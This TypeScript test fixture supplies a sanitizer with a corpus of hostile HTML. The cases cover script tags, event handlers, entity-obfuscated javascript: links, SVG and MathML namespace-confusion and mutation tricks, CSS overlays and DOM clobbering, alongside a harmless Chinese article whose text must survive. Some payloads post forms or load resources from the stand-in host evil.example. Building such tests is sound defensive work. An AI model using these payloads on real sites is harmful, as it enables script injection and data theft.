/**
 * Hostile HTML a server (or whoever writes into it) could send a rich-text view, and a plain
 * article whose text must come through. Shared by the unit test (jsdom) and the browser
 * journey (Chromium), so both check the same inputs.
 *
 * Every payload that would run sets `window[HOSTILE_FLAG]` or calls `alert`; every address that
 * would load or navigate by itself is on HOSTILE_HOST. Plain outside links go to
 * www.example.com: they may stay, since the view hands taps on links to the page.
 */

export const HOSTILE_FLAG = '__pwned'
/**
 * The sanitizer test fails when an attribute value left in the output contains this name, so a
 * payload that loads or navigates by itself has to be built on it; with another host it would slip
 * past that check. The match is a plain substring, so the name must not occur in PLAIN_ARTICLE,
 * which stands in front of each payload there. The `example` top-level domain is reserved, so no
 * real server is reached even if a payload does load.
 */
export const HOSTILE_HOST = 'evil.example'

/**
 * The statement most payloads try to run. It holds no quotes, spaces or angle brackets, so it fits
 * unchanged into a script element, a quoted or back-ticked attribute and an unquoted one such as
 * `onerror=${RUN}>`, where a space would end the value. As an assignment it leaves a trace that
 * can be read afterwards: the flag on `window` goes from undefined to 1. The `srcdoc` case writes
 * to `parent` instead, because `window` inside a frame is the frame's own.
 */
const RUN = `window.${HOSTILE_FLAG}=1`
/**
 * Origin for the payloads that fetch, post or navigate. It has no trailing slash, so each case
 * adds its own path, as in `${EVIL}/p.png` for a picture or `${EVIL}/` for a frame. Being built
 * from HOSTILE_HOST, it keeps the payloads in step with the check that looks for that host.
 */
const EVIL = `https://${HOSTILE_HOST}`

/**
 * One input with its expectations. That nothing runs and that no forbidden element or attribute is
 * left holds for all cases alike, so it is not stated here; only the text to be kept differs from
 * case to case.
 */
export interface HostileCase {
  /**
   * Fills `%s` in the title `should neutralise %s`, so it is what tells which payload failed. Keep
   * each one distinct.
   */
  name: string
  /**
   * Raw markup, broken on purpose in some cases: the unclosed tags, wrongly nested ends and early
   * comment ends are the payload itself, so tidying them would turn the case into another one. The
   * same goes for entities. The HTML parser turns `java&#09;script:` into a scheme with a tab
   * inside before an attribute is looked at, and writing the tab or the plain word here would test
   * something else.
   */
  html: string
  /** Readable text of the input that should come through. */
  keeps?: string
}

export const HOSTILE_CORPUS: readonly HostileCase[] = [
  // script elements
  { name: 'script tag', html: `<script>${RUN}</script>` },
  { name: 'script tag in capitals with an outside source', html: `<SCRIPT SRC="${EVIL}/x.js"></SCRIPT>` },
  { name: 'module script', html: `<script type="module">${RUN}</script>` },
  { name: 'script split by a nested tag', html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },

  // event attributes
  { name: 'img src=x onerror', html: `<img src=x onerror="${RUN}">` },
  { name: 'img onerror that evaluates its own source', html: `<img src="x:alert(1)" onerror="eval(src)">` },
  { name: 'paragraph onclick', html: `<p onclick="${RUN}">点这里领取</p>`, keeps: '点这里领取' },
  { name: 'body onload', html: `<body onload="${RUN}"><p>正文</p></body>`, keeps: '正文' },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${RUN}">` },
  { name: 'details ontoggle', html: `<details open ontoggle="${RUN}"><summary>展开</summary></details>` },
  { name: 'marquee onstart', html: `<marquee onstart="${RUN}">滚动</marquee>` },
  { name: 'video source onerror and outside poster', html: `<video poster="${EVIL}/p.png"><source onerror="${RUN}"></video>` },
  { name: 'audio with an outside source', html: `<audio autoplay src="${EVIL}/a.mp3" onplay="${RUN}"></audio>` },
  { name: 'event attribute in odd case with a slash', html: `<img/src=x/OnErRoR=${RUN}>` },

  // script addresses
  { name: 'javascript: link', html: `<a href="javascript:${RUN}">点我</a>`, keeps: '点我' },
  { name: 'javascript: link in mixed case', html: `<a href="JaVaScRiPt:${RUN}">点我</a>`, keeps: '点我' },
  {
    name: 'javascript: link written as decimal entities',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">点我</a>`,
  },
  {
    name: 'javascript: link written as hex entities without semicolons',
    html: `<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A${RUN}">点我</a>`,
  },
  { name: 'javascript: link with a tab entity inside the scheme', html: `<a href="java&#09;script:${RUN}">点我</a>` },
  { name: 'javascript: link with a line break inside the scheme', html: `<a href="jav&#x0A;ascript:${RUN}">点我</a>` },
  { name: 'javascript: link after spaces and a control character', html: `<a href=" &#14;  javascript:${RUN}">点我</a>` },
  { name: 'javascript: link with a named colon entity', html: `<a href="javascript&colon;${RUN}">点我</a>` },
  { name: 'vbscript: link', html: `<a href="vbscript:msgbox(1)">点我</a>` },
  { name: 'data: HTML link', html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>` },
  { name: 'data: link in capitals after spaces', html: `<a href="   DaTa:text/html,<script>${RUN}</script>">点我</a>` },
  { name: 'data: SVG picture', html: `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+">` },

  // SVG and MathML
  { name: 'svg onload', html: `<svg onload="${RUN}"><circle r="10"/></svg>` },
  { name: 'script inside svg', html: `<svg><script>${RUN}</script></svg>` },
  {
    name: 'svg animate turning a link into javascript:',
    html: `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text x="20" y="20">点我</text></a></svg>`,
  },
  { name: 'svg link with xlink:href javascript:', html: `<svg><a xlink:href="javascript:${RUN}"><text y="20">点我</text></a></svg>` },
  { name: 'svg use of an outside sprite', html: `<svg><use href="${EVIL}/sprite.svg#x"/></svg>` },
  { name: 'svg image from outside', html: `<svg><image href="${EVIL}/p.png"/></svg>` },
  { name: 'svg foreignObject with a frame', html: `<svg><foreignObject><iframe src="${EVIL}/"></iframe></foreignObject></svg>` },
  { name: 'style inside svg hiding a picture', html: `<svg><style><img src=x onerror="${RUN}"></style></svg>` },
  { name: 'MathML maction with a script address', html: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">点</maction></math>` },
  {
    name: 'MathML namespace confusion (mglyph in a table)',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'form and MathML namespace confusion',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
  },

  // frames, plugins, forms, navigation
  { name: 'iframe', html: `<iframe src="${EVIL}/"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>"></iframe>` },
  { name: 'object with outside data', html: `<object data="${EVIL}/x.swf"></object>` },
  { name: 'object with a script address', html: `<object type="text/html" data="javascript:${RUN}"></object>` },
  { name: 'embed', html: `<embed src="${EVIL}/x.swf">` },
  { name: 'form posting outside', html: `<form action="${EVIL}/steal"><input name="p"><button>提交</button></form>`, keeps: '提交' },
  { name: 'button formaction', html: `<button formaction="javascript:${RUN}">提交</button>` },
  { name: 'input formaction', html: `<input type="submit" formaction="${EVIL}/steal" value="提交">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${EVIL}/">` },
  { name: 'base', html: `<base href="${EVIL}/"><a href="/pages/index/index">首页</a>` },
  { name: 'outside style sheet', html: `<link rel="stylesheet" href="${EVIL}/x.css">` },
  { name: 'link that jumps the whole app', html: `<a href="https://www.example.com/" target="_top">外部网站</a>`, keeps: '外部网站' },
  { name: 'link that pings outside', html: `<a href="/pages/index/index" ping="${EVIL}/ping" target="_blank">首页</a>` },
  { name: 'picture with an outside srcset', html: `<img src="/api/media/pic/logo.svg" srcset="${EVIL}/big.png 2x" alt="配图">` },
  { name: 'table with an outside background', html: `<table background="${EVIL}/bg.png"><tr><td>表格</td></tr></table>`, keeps: '表格' },

  // CSS
  { name: 'style sheet hiding the app', html: '<style>body{display:none}*{position:fixed!important}</style>' },
  { name: 'style sheet importing from outside', html: `<style>@import url(${EVIL}/x.css);</style>` },
  {
    name: 'style attribute covering the screen',
    html: '<div style="position:fixed;top:0;left:0;width:var(--app-width);height:100vh;z-index:2147483647;background:#fff">恭喜中奖</div>',
    keeps: '恭喜中奖',
  },
  { name: 'style attribute loading from outside', html: `<p style="background:url(${EVIL}/track.gif)">正文</p>`, keeps: '正文' },
  { name: 'classes of the app’s own fixed overlay', html: '<div class="van-overlay van-popup van-popup--center">弹层</div>', keeps: '弹层' },
  { name: 'ids that clobber document properties', html: '<img src="/api/media/pic/logo.svg" id="location" name="cookie"><a id="defaultView" href="/x">x</a>' },

  // broken markup and mutation
  { name: 'unclosed tag at the end', html: `<p>未闭合<img src=x onerror="${RUN}"` },
  { name: 'comment that hides a tag', html: `<!--<img src="--><img src=x onerror="${RUN}">">` },
  { name: 'noscript quote mutation', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
  { name: 'attribute holding a quoted tag', html: `<a title="&quot;><img src=x onerror=${RUN}>">悬停</a>`, keeps: '悬停' },
  { name: 'title element breakout', html: `<title><img src="</title><img src=x onerror=${RUN}>"></title>` },
  { name: 'textarea breakout', html: `<textarea><img src="</textarea><img src=x onerror=${RUN}>"></textarea>` },
  { name: 'template content', html: `<template><img src=x onerror="${RUN}"></template>` },
  { name: 'select template style mutation', html: `<select><template><style><!--</style><img src=x onerror="${RUN}">--></style></template></select>` },
  { name: 'back-ticked attribute value', html: `<img src=\`x\` onerror=\`${RUN}\`>` },
]

/** A plain article of the kind the server sends: all of its text must survive. */
export const PLAIN_ARTICLE = [
  '<h3>第一次约会前的准备</h3>',
  '<p>约会前先<strong>确认时间和地点</strong>，选一个人多、交通方便的地方。</p>',
  '<ul><li>提前告诉朋友你的行程</li><li>准备一两个轻松的话题</li></ul>',
  '<blockquote>真诚比技巧更打动人。</blockquote>',
  '<p><img src="/api/media/pic/logo.svg" alt="配图"></p>',
  '<table><tr><th>时间</th><th>安排</th></tr><tr><td>下午三点</td><td>咖啡馆见面</td></tr></table>',
  '<p>更多内容见<a href="/content/pages/articledetail/articledetail?id=2">下一篇</a>。</p>',
].join('')

/** Sentences of PLAIN_ARTICLE that a reader must still see. */
export const PLAIN_ARTICLE_TEXT = [
  '第一次约会前的准备',
  '确认时间和地点',
  '提前告诉朋友你的行程',
  '准备一两个轻松的话题',
  '真诚比技巧更打动人。',
  '咖啡馆见面',
  '下一篇',
]
